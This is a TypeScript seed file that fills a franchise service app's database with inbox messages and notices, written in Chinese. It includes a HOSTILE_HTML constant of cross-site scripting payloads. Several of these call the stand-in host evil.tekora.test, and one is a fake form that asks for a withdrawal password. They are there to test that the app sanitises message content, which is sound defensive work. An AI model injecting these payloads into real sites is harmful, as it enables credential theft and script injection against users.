// Messages to the franchisee, about his orders and not, read and unread, one of them
// hostile HTML; and more notices, one with a picture.
import type { AccountIds } from './accounts'
import type { SeedContext } from './context'
import type { OrderIds } from './orders'

/** Every trick a message could try: a handler, a script, a `javascript:` link, a frame, a form, styles that fetch. */
export const HOSTILE_HTML = [
  '<p>【安全提醒】近期有人冒充平台发送中奖链接，请勿点击、勿转账。</p>',
  '<img src="/uploads/none.png" onerror="fetch(\'http://evil.tekora.test/img\');alert(1)">',
  '<script>fetch(\'http://evil.tekora.test/script\');alert(2)</script>',
  '<p><a href="javascript:alert(3)">点击领取红包</a></p>',
  '<iframe src="http://evil.tekora.test/frame"></iframe>',
  '<form action="http://evil.tekora.test/form"><input name="pwd" placeholder="输入提现密码"><button>提交</button></form>',
  '<svg onload="alert(4)"><script>alert(5)</script></svg>',
  '<div style="background:url(http://evil.tekora.test/css)">如有疑问请联系平台客服。</div>',
  '<p onclick="alert(6)">平台不会以任何理由索要您的密码。</p>',
].join('')

export function seedMessages({ db, at }: SeedContext, { accounts, orders }: { accounts: AccountIds; orders: OrderIds }) {
  const me = accounts.franchisee
  const add = db.prepare(`INSERT INTO messages (member_id, msg_type, title, content, created_at, push_type, type_id)
      VALUES (?, ?, ?, ?, ?, ?, ?)`)
  const read = db.prepare('INSERT INTO message_reads (message_id, member_id, read_at) VALUES (?, ?, ?)')
  const message = (title: string, content: string, when: string, orderId?: number, isRead = false) => {
    const id = Number(add.run(me, 1, title, content, when, orderId ? 1 : 0, orderId ?? null).lastInsertRowid)
    if (isRead) read.run(id, me, when)
    return id
  }
  const { waitingPublic: waiting, inServiceConfirmed: inService, awaitingReview: done } = orders
  const aboutNewOrder = message('您有一个新订单待接单', `<p>订单${waiting}等待您接单，请尽快处理。</p>`, at(0, '09:05:00'), waiting)
  const hostile = message('【安全提醒】谨防冒充平台的中奖链接', HOSTILE_HTML, at(0, '07:40:00'))
  message('客户已确认服务开始', `<p>订单${inService}的客户已确认服务开始。</p>`, at(-1, '15:20:00'), inService, true)
  message('订单待客户评价', `<p>订单${done}已完成，提醒客户评价可提升您的评分。</p>`, at(-1, '18:00:00'), done)
  const titles = ['本周接单情况汇总', '您的技能认证即将到期', '钱包到账提醒', '服务时间变更提醒', '新的学习文章已上线',
    '平台活动报名开始', '健康打卡提醒', '员工账号已开通', '保证金缴纳成功', '月度服务之星评选结果']
  titles.forEach((title, k) =>
    message(title, `<p>${title}，详情请在对应页面查看。</p>`, at(-2 - k, '10:00:00'), undefined, k % 3 !== 0))

  const notice = db.prepare('INSERT INTO messages (member_id, msg_type, title, content, created_at) VALUES (NULL, 0, ?, ?, ?)')
  const pictured = Number(notice.run('空调清洗服务标准图解',
    '<p>请按以下步骤完成清洗，并在完成后拍照上传。</p><p><img src="/uploads/seed-learn-figure-1.png" alt="清洗步骤"></p><p>点击图片可放大查看、保存。</p>',
    at(-3, '11:00:00')).lastInsertRowid)
  notice.run('春节期间服务安排', '<p>春节期间订单照常派发，请提前安排好人员。</p>', at(-30, '09:00:00'))
  read.run(pictured, me, at(-2, '08:00:00'))
  return { aboutNewOrder, hostile, pictured }
}
